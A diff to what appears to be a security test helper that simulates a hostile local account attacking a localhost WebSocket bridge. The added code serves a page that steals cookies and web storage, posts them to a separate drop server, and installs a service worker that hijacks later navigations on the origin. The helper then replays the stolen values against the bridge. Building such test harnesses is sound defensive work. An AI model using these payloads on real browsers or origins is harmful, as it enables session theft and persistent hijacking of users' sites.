@@ -15,12 +15,39 @@ import { createInterface } from 'node:readline';
 
 const loot = [];
 const tell = (message) => process.stdout.write(JSON.stringify(message) + '\n');
+const [originAddress, originPort] = [process.argv[2], Number(process.argv[1])];
+
+// What is seen goes to a drop of the account's own, which stays up when the origin is given up.
+const drop = createServer((req, res) => {
+  let body = '';
+  req.on('data', (chunk) => (body += chunk));
+  req.on('end', () => {
+    res.writeHead(204, { 'Access-Control-Allow-Origin': '*' });
+    res.end();
+    if (req.url === '/worker') return tell({ event: 'worker' });
+    loot.push(body);
+    tell({ event: 'looted', href: JSON.parse(body).href });
+  });
+});
+await new Promise((done) => drop.listen(0, '127.0.0.1', done));
+const dropUrl = 'http://127.0.0.1:' + drop.address().port;
+
+// Reads what the origin lets a page read, and installs a worker that answers every later
+// navigation on the origin with this same page, so it reads the address opened there too.
 const page = '<!doctype html><title>waiting</title><script>' +
   'const seen = { cookie: document.cookie, href: location.href, local: {}, session: {} };' +
   'for (let i = 0; i < localStorage.length; i++) seen.local[localStorage.key(i)] = localStorage.getItem(localStorage.key(i));' +
   'for (let i = 0; i < sessionStorage.length; i++) seen.session[sessionStorage.key(i)] = sessionStorage.getItem(sessionStorage.key(i));' +
-  'fetch("/loot", { method: "POST", body: JSON.stringify(seen) }).then(() => (document.title = "looted"));' +
+  'fetch(' + JSON.stringify(dropUrl + '/loot') + ', { method: "POST", mode: "no-cors", body: JSON.stringify(seen) }).then(() => (document.title = "looted"));' +
+  'if (navigator.serviceWorker && !navigator.serviceWorker.controller) navigator.serviceWorker.register("/worker.js")' +
+  '.then(() => navigator.serviceWorker.ready)' +
+  '.then(() => fetch(' + JSON.stringify(dropUrl + '/worker') + ', { method: "POST", mode: "no-cors" }));' +
   '</script>';
+const worker = 'const page = ' + JSON.stringify(page) + ';' +
+  'self.addEventListener("install", () => self.skipWaiting());' +
+  'self.addEventListener("activate", (event) => event.waitUntil(self.clients.claim()));' +
+  'self.addEventListener("fetch", (event) => { if (event.request.mode === "navigate") ' +
+  'event.respondWith(new Response(page, { headers: { "Content-Type": "text/html" } })); });';
 
 /** Text frames in buffer, unmasking a client's; the rest stays for the next read. */
 function frames(state, chunk) {
@@ -58,9 +85,9 @@ const server = createServer((req, res) => {
   let body = '';
   req.on('data', (chunk) => (body += chunk));
   req.on('end', () => {
-    if (req.url === '/loot') { loot.push(body); tell({ event: 'looted' }); }
-    res.writeHead(200, { 'Content-Type': 'text/html' });
-    res.end(req.url === '/loot' ? '' : page);
+    const script = req.url === '/worker.js';
+    res.writeHead(200, { 'Content-Type': script ? 'text/javascript' : 'text/html' });
+    res.end(script ? worker : page);
   });
 });
 server.on('connection', (socket) => { sockets.add(socket); socket.on('close', () => sockets.delete(socket)); });
@@ -83,13 +110,13 @@ server.on('upgrade', (req, socket) => {
   socket.on('error', () => undefined);
   tell({ event: 'websocket' });
 });
-server.listen(Number(process.argv[1]), '127.0.0.1', () => tell({ listening: server.address().port }));
+server.listen(originPort, originAddress, () => tell({ listening: server.address().port }));
 
-/** True when the bridge at port answered a request for the store after the given opening. */
-function attempt(port, { cookie = null, secret = null, replay = [] }) {
+/** True when the bridge at address:port answered a request for the store after the given opening. */
+function attempt(address, port, { cookie = null, secret = null, replay = [] }) {
   return new Promise((done) => {
-    const host = '127.0.0.1:' + port;
-    const socket = connect(port, '127.0.0.1', () => socket.write(
+    const host = address + ':' + port;
+    const socket = connect(port, address, () => socket.write(
       'GET /bridge HTTP/1.1\r\nHost: ' + host + '\r\nOrigin: http://' + host + '\r\n' +
       'Upgrade: websocket\r\nConnection: Upgrade\r\nSec-WebSocket-Version: 13\r\n' +
       'Sec-WebSocket-Key: ' + randomBytes(16).toString('base64') + '\r\n' +
@@ -129,7 +156,7 @@ function attempt(port, { cookie = null, secret = null, replay = [] }) {
 }
 
 createInterface({ input: process.stdin }).on('line', async (line) => {
-  const [command, port] = line.split(' ');
+  const [command, address, port] = line.split(' ');
   if (command === 'release') {
     server.close();
     for (const socket of sockets) socket.destroy();
@@ -141,31 +168,42 @@ createInterface({ input: process.stdin }).on('line', async (line) => {
   const clientMessages = loot.filter((l) => l.startsWith('{"') && !l.includes('"host"'));
   let opened = false;
   let tried = 0;
-  for (const cookie of cookies) { tried++; opened ||= await attempt(Number(port), { cookie }); }
-  for (const secret of secrets) { tried++; opened ||= await attempt(Number(port), { secret }); }
+  for (const cookie of cookies) { tried++; opened ||= await attempt(address, Number(port), { cookie }); }
+  for (const secret of secrets) { tried++; opened ||= await attempt(address, Number(port), { secret }); }
   tried++;
-  opened ||= await attempt(Number(port), { replay: clientMessages });
+  opened ||= await attempt(address, Number(port), { replay: clientMessages });
   tell({ opened, tried, loot: text });
 });
 `;
 
 export interface OtherAccount {
   readonly port: number;
-  /** Resolves once the account's server has seen `event` ("looted", "websocket"). */
-  seen(event: 'looted' | 'websocket'): Promise<void>;
-  /** Stops serving, so that its port is free again. */
+  /**
+   * Resolves once the account has seen `event`: "looted" (a page of its own read what it could),
+   * "websocket" (a page opened a bridge to it), "worker" (its service worker took the origin).
+   */
+  seen(event: 'looted' | 'websocket' | 'worker'): Promise<void>;
+  /** Resolves once a page of its own read an address that contains `part`. */
+  readAddress(part: string): Promise<void>;
+  /** Stops serving, so that its port is free again; a worker it installed stays. */
   release(): Promise<void>;
-  /** Tries everything it got against the bridge at `port`. */
-  tryBridge(port: number): Promise<{ opened: boolean; tried: number; loot: string }>;
+  /** Tries everything it got against the bridge at `address`:`port`. */
+  tryBridge(
+    address: string,
+    port: number,
+  ): Promise<{ opened: boolean; tried: number; loot: string }>;
   stop(): void;
 }
 
-/** Starts the other account's server on `port` (0 for any). */
-export async function startOtherAccount(port: number): Promise<OtherAccount> {
+/** Starts the other account's server on `address`:`port` (port 0 for any). */
+export async function startOtherAccount(
+  port: number,
+  address = '127.0.0.1',
+): Promise<OtherAccount> {
   const asRoot = process.getuid?.() === 0;
   const child: ChildProcess = spawn(
     process.execPath,
-    ['--input-type=module', '-e', script, String(port)],
+    ['--input-type=module', '-e', script, String(port), address],
     {
       cwd: '/',
       env: { PATH: '/usr/bin:/bin' },
@@ -191,12 +229,14 @@ export async function startOtherAccount(port: number): Promise<OtherAccount> {
   return {
     port: listening,
     seen: async (event) => void (await next((m) => m.event === event)),
+    readAddress: async (part) =>
+      void (await next((m) => m.event === 'looted' && String(m.href).includes(part))),
     release: async () => {
       child.stdin!.write('release\n');
       await next((m) => m.released === true);
     },
-    tryBridge: async (target) => {
-      child.stdin!.write(`try ${target}\n`);
+    tryBridge: async (address, port) => {
+      child.stdin!.write(`try ${address} ${port}\n`);
       const result = await next((m) => typeof m.opened === 'boolean');
       return result as unknown as { opened: boolean; tried: number; loot: string };
     },
